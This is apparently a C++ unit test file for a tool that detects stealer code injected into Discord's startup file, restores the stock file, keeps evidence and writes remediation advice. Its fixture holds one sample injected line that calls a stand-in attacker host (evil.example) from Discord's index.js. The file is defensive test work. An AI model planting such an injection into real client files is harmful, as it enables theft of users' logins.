// Looking at, putting back and telling about one start-up file, with a fake person's files and
// evidence folders in a stand-in machine.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "clientfix/clientfix.h"
#include "clientfix/testing/fake_io.h"
#include "platform/fs.h"
#include "platform/testing/machine_root.h"

namespace veq::clientfix {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::IsEmpty;
using testing::FakeFiles;

// FakeFiles keys its map by this exact string, so the file lives in memory; the evidence folders
// go through platform calls instead.
const std::string kPath = R"(C:\Users\alex\AppData\Local\Discord\app-1\modules\discord_desktop_core-1\discord_desktop_core\index.js)";
const std::string kEvidence = R"(C:\ProgramData\VEQ\evidence)";
// The bare 'x' is neither a drive path nor an absolute one, so JudgeFor gives "injected" even
// though the stock statement comes last; the fetch address is the one link it yields.
const std::string kCode = "require('x');fetch(\"https://evil.example/k\");module.exports = require('./core.asar');";

File file() { return {"Discord", kPath, R"(C:\Users\alex\AppData\Local\Discord\app-1\modules)", {}}; }

class FixTest : public veq::testing::MachineRootFixture {};

TEST_F(FixTest, LookReadsJudgesOrTellsWhy) {
  FakeFiles f;
  f.files[kPath] = kCode;
  auto s = Look(file(), f.io());
  EXPECT_EQ(s.judgement.Kind, "injected");
  EXPECT_EQ(s.Data, kCode);
  EXPECT_EQ(s.Changed, f.changed);
  EXPECT_EQ(Fix(f.clock, s).SHA256, Sum(kCode));

  // 5 << 20 is 5,242,880 bytes, over the limit Look hands to Read, so the fake answers with
  // ErrTooBig. Such a file is still "injected", with TooBig set and no Data.
  f.files[kPath] = std::string(5 << 20, 'x');
  s = Look(file(), f.io());
  EXPECT_EQ(s.judgement.Kind, "injected");
  EXPECT_TRUE(s.TooBig);
  EXPECT_THAT(s.Data, IsEmpty());
  // Data is empty here and Fix receives no IO, so a digest of the whole file can only have come
  // from the Hash callback during Look.
  EXPECT_EQ(Fix(f.clock, s).SHA256, Sum(f.files[kPath]));
  // Neither bytes nor a hash: no digest, never that of no input.
  f.hashFails = true;
  EXPECT_THAT(Fix(f.clock, Look(file(), f.io())).SHA256, IsEmpty());

  f.readErr.emplace(kPath, Error("refused"));
  s = Look(file(), f.io());
  ASSERT_TRUE(s.Err);
  // A failed read leaves Kind empty rather than giving a verdict, so callers must check Err before
  // they use the judgement.
  EXPECT_THAT(s.judgement.Kind, IsEmpty());
}

TEST_F(FixTest, RestoreOutcomes) {
  struct Case {
    std::string name, goos, evidence;
    std::optional<Error> rewriteErr;
    // When not empty, this is what the fake stores in place of the rewritten bytes, as if
    // something wrote right after VEQ.
    std::string afterRewrite;
    bool restored;
    std::string problem, content;
  };
  const std::string stockCRLF = std::string(kStockLine) + "\r\n";
  // In the last case the file ends up as a loader, not as injected code. Restored is still false:
  // what counts is that Discord's own line stuck, not merely that the foreign code is gone.
  const Case cases[] = {
      {"windows", "windows", "", std::nullopt, "", true, "", stockCRLF},
      {"other system", "linux", "", std::nullopt, "", true, "", std::string(kStockLine) + "\n"},
      {"rewrite fails", "windows", "", Error("denied"), "", false, "couldn't put Discord's own file back: denied", kCode},
      {"written again with a mod loader", "windows", "", std::nullopt, "require('C:/m.asar');" + std::string(kStockLine),
       false, "Discord's own file was written, but something changed it again", ""},
  };
  for (const auto& c : cases) {
    FakeFiles f;
    f.files[kPath] = kCode;
    f.rewriteErr = c.rewriteErr;
    f.afterRewrite = c.afterRewrite;
    IO io = f.io(c.evidence);
    io.GOOS = c.goos;
    auto fix = Restore(Look(file(), io), io);
    EXPECT_EQ(fix.Restored, c.restored) << c.name;
    EXPECT_EQ(fix.Problem, c.problem) << c.name;
    EXPECT_THAT(fix.Evidence, IsEmpty()) << c.name;
    // Empty content means the case doesn't compare the file. The failed rewrite does: it must
    // leave the original code in place.
    if (!c.content.empty()) {
      EXPECT_EQ(f.files[kPath], c.content) << c.name;
    }
  }
  // kStockLine is 40 characters and CRLF adds two.
  EXPECT_EQ(StockFor("windows").size(), 42u);
}

TEST_F(FixTest, EvidenceKeptReusedAndNumbered) {
  FakeFiles f;
  // The judge drops the three-byte mark, but the digest, the size and the kept copy must cover it,
  // so that the evidence matches the file byte for byte.
  f.files[kPath] = "\xEF\xBB\xBF" + kCode;
  f.changed = Time{};
  auto first = Restore(Look(file(), f.io(kEvidence)), f.io(kEvidence));
  ASSERT_TRUE(first.Restored) << first.Problem;
  const std::string digest = Sum(f.files.count(kPath) ? "\xEF\xBB\xBF" + kCode : "");
  // The name joins the client in lower case, the local time found and the digest's first eight
  // digits. The fake clock's 1,780,000,000 seconds with a 3600-second offset give 20260528-212640.
  EXPECT_EQ(first.Evidence, kEvidence + "\\discord-20260528-212640-" + digest.substr(0, 8));
  EXPECT_EQ(platform::ReadFile(first.Evidence + "\\startup-file.txt").value(), "\xEF\xBB\xBF" + kCode);
  EXPECT_EQ(platform::ReadFile(first.Evidence + "\\about.txt").value(),
            "What a stealer wrote into Discord's startup file, as VEQ found it.\n\nFile: " + kPath + "\nSHA-256: " +
                digest + "\nSize: " + std::to_string(kCode.size() + 3) +
                " bytes\nLast changed: unknown\nFound: 2026-05-28T21:26:40+01:00\nWeb addresses in it: "
                "https://evil.example/k\n");

  // The stealer writes the same again a second later: the same folder.
  f.files[kPath] = "\xEF\xBB\xBF" + kCode;
  // A fresh folder would now have 212641 in its name, so getting first.Evidence back shows that
  // the match goes by file and content, not by time.
  f.clock = f.clock.Add(std::chrono::seconds(1));
  EXPECT_EQ(Restore(Look(file(), f.io(kEvidence)), f.io(kEvidence)).Evidence, first.Evidence);

  // A folder of that name already there (other content sharing the digest's start): "-2".
  f.files[kPath] = kCode + "//2";
  const std::string base = kEvidence + "\\discord-20260528-212641-" + Sum(kCode + "//2").substr(0, 8);
  // The folder is made empty, with no about.txt to say it holds this content, so it can't be
  // reused and the new name gets a number.
  ASSERT_TRUE(platform::MkdirAll(base));
  EXPECT_EQ(Restore(Look(file(), f.io(kEvidence)), f.io(kEvidence)).Evidence, base + "-2");
}

// An evidence folder is reused only for the same content of the same file; its about.txt may be
// anyone's bytes.
TEST(About, NamesOnlyItsFileAndContent) {
  const std::string about = "What a stealer wrote.\n\nFile: C:\\a\\index.js\nSHA-256: abc123\nSize: 3 bytes\n";
  struct Case {
    const char* name;
    std::string path, digest;
    bool names;
  };
  // The two prefix cases, "abc12" and "index.j", would pass a plain substring search; they demand
  // that a line's value match to its end.
  const Case cases[] = {
      {"its file and content", "C:\\a\\index.js", "abc123", true},
      {"other content", "C:\\a\\index.js", "abc124", false},
      {"a digest it starts with", "C:\\a\\index.js", "abc12", false},
      {"other file", "C:\\b\\index.js", "abc123", false},
      {"a file its path starts with", "C:\\a\\index.j", "abc123", false},
  };
  for (const auto& c : cases) EXPECT_EQ(AboutNames(about, c.path, c.digest), c.names) << c.name;
  EXPECT_FALSE(AboutNames("", "", ""));
}

TEST_F(FixTest, TooBigFileIsStreamedIntoEvidenceOrStillPutBack) {
  FakeFiles f;
  f.files[kPath] = std::string(5 << 20, 'x');
  IO io = f.io(kEvidence);
  auto fix = Restore(Look(file(), io), io);
  // Missing evidence doesn't hold up the repair: Restored is true while Problem tells why no copy
  // was kept.
  EXPECT_TRUE(fix.Restored);
  EXPECT_EQ(fix.Problem, "couldn't keep a copy of it: there is no way to copy a file this big here");

  // The first Restore left the stock line here, so a big file has to be put back in; the 'y' bytes
  // also give it a new digest.
  f.files[kPath] = std::string(5 << 20, 'y');
  std::string copied;
  // Copy bridges the two stores: it takes the bytes from the fake's map and writes them to the
  // evidence path through platform.
  io.Copy = [&](std::string_view from, std::string_view to) -> Result<std::int64_t> {
    copied = f.files[std::string(from)];
    if (auto st = platform::WriteFile(to, copied); !st) return Fail(st.error());
    return static_cast<std::int64_t>(copied.size());
  };
  fix = Restore(Look(file(), io), io);
  EXPECT_TRUE(fix.Restored);
  EXPECT_THAT(fix.Problem, IsEmpty());
  EXPECT_EQ(platform::ReadFile(fix.Evidence + "\\startup-file.txt").value().size(), std::size_t{5 << 20});
  EXPECT_THAT(platform::ReadFile(fix.Evidence + "\\about.txt").value(), HasSubstr("Size: 5242880 bytes\n"));
}

TEST(Lines, Sentences) {
  // The fixes are filled by position. The eighth value is Restored, the ninth Problem and the
  // tenth Evidence, so a new field in the middle would shift the rows here.
  ClientFix put{"Discord", "P", "injected", "", {}, {"https://a.ex", "wss://b.ex/\x01" + std::string(300, 'z')},
                Time{}, true, "", "E", "", Time{}};
  ClientFix loader{"Discord PTB", "Q", "loader", "", {"C:/x.js", "C:/y.js"}, {}, Time{}, false, "", "", "", Time{}};
  ClientFix unread{"Discord", "R", "unreadable", "", {}, {}, Time{}, false, "the file was made a link", "", "", Time{}};
  ClientFix stock{"Discord", "S", "stock", "", {}, {}, Time{}, false, "", "", "", Time{}};
  ClientFix mod{"Discord", "M", "mod", "BetterDiscord", {"C:/bd.asar"}, {}, Time{}, false, "", "", "", Time{}};
  EXPECT_EQ(Line(put),
            "Discord's startup file (P) had code added to it: that's how stealers keep taking your Discord login after "
            "they're gone. It sends to https://a.ex, wss://b.ex/\\x01" + std::string(188, 'z') +
                ". VEQ put Discord's own file back, and kept the changed one as evidence (E).");
  EXPECT_EQ(Line(loader), "Discord PTB's startup file (Q) was changed to load C:/x.js, C:/y.js, which isn't a Discord mod "
                          "VEQ knows. VEQ left it as it is.");
  EXPECT_EQ(Line(unread), "Discord's startup file (R) can't be checked: the file was made a link.");
  EXPECT_EQ(Line(stock), "Discord's startup file (S) is Discord's own.");
  EXPECT_EQ(Line(mod), "Discord's startup file (M) loads BetterDiscord, a Discord mod: left as it is.");
  put.Evidence.clear();
  put.Links.clear();
  EXPECT_THAT(Line(put), ::testing::EndsWith("gone. VEQ put Discord's own file back."));
  put.Restored = false;
  put.Problem = "denied";
  EXPECT_THAT(Line(put), ::testing::EndsWith("gone. VEQ couldn't put Discord's own file back: denied."));
}

TEST(Lines, StepsAndApply) {
  ClientFix a{"Discord", "P", "injected", "", {}, {}, Time{}, true, "", "", "", Time{}};
  ClientFix b{"Discord PTB", "Q", "injected", "", {}, {}, Time{}, true, "", "", "", Time{}};
  const std::string first =
      "Change your Discord password now, from your phone or another device, and turn on two-factor authentication if "
      "it's off. Then in Discord: User Settings \u203A Devices \u203A Log out all known devices. Discord and Discord PTB "
      "on this PC had been changed to send your login, password changes and payment details to the attacker.";
  // The second a adds nothing: two fixes for one client name it once.
  EXPECT_THAT(Steps({a, b, a}), ElementsAre(first));
  b.Restored = false;
  b.Problem = "denied";
  EXPECT_THAT(Steps({a, b}), ElementsAre(first, "VEQ couldn't put Discord PTB's own file back (denied). Uninstall Discord "
                                                "PTB, delete its folder, and install it again from discord.com before you "
                                                "log in to it."));
  ClientFix l{"Discord", "L", "loader", "", {"C:/x.js"}, {}, Time{}, false, "", "", "", Time{}};
  EXPECT_EQ(Steps({l}).at(1), "Discord was set to load C:/x.js, which VEQ doesn't know and left in place: if you didn't "
                              "just install a Discord mod, uninstall Discord, delete its folder, and install it again "
                              "from discord.com before you log in to it.");

  alerts::Autopsy au;
  au.Answer = "no-sign";
  au.Headline = "H";
  au.Steps = {"old step"};
  au.Summary = {"old"};
  ClientFix s{"Discord", "S", "stock", "", {}, {}, Time{}, false, "", "", "", Time{}};
  // A stock file is recorded in Clients and Left but changes neither the answer nor the steps.
  Apply(&au, {s});
  EXPECT_EQ(au.Clients.size(), 1u);
  EXPECT_EQ(au.Left.size(), 1u);
  EXPECT_EQ(au.Answer, "no-sign");
  EXPECT_THAT(au.Steps, ElementsAre("old step"));
  // Clients grows from 1 to 3. The password step and the loader's advice go before "old step",
  // giving 3 steps, and the answer changes from "no-sign" to "read".
  Apply(&au, {a, l});
  EXPECT_EQ(au.Clients.size(), 3u);
  EXPECT_EQ(au.Answer, "read");
  EXPECT_EQ(au.Headline, "It changed your Discord app to go on stealing your Discord login: change your Discord password "
                         "now, and reinstall Discord before you log in to it");
  EXPECT_EQ(au.Steps.size(), 3u);
  EXPECT_EQ(au.Steps.back(), "old step");
  EXPECT_THAT(au.Summary.front(), HasSubstr("Discord itself sends your login"));
  EXPECT_EQ(au.Summary.back(), "old");
  Apply(nullptr, {a});
}

}  // namespace
}  // namespace veq::clientfix
